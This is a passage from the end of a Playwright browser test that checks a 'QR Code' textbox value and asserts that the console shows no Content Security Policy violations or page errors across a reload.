    await expect(reg.getByRole('textbox', { name: 'QR Code' })).toHaveValue(TAG);
    await expectNoPolicyViolation(page);
    // The console list survives the reload in the middle of this test, so it covers both halves.
    // It also catches policy messages that the browser prints without a matching event in the
    // page.
    expect(w.console.filter((l) => /Content Security Policy|pageerror/.test(l))).toEqual([]);
  });
});
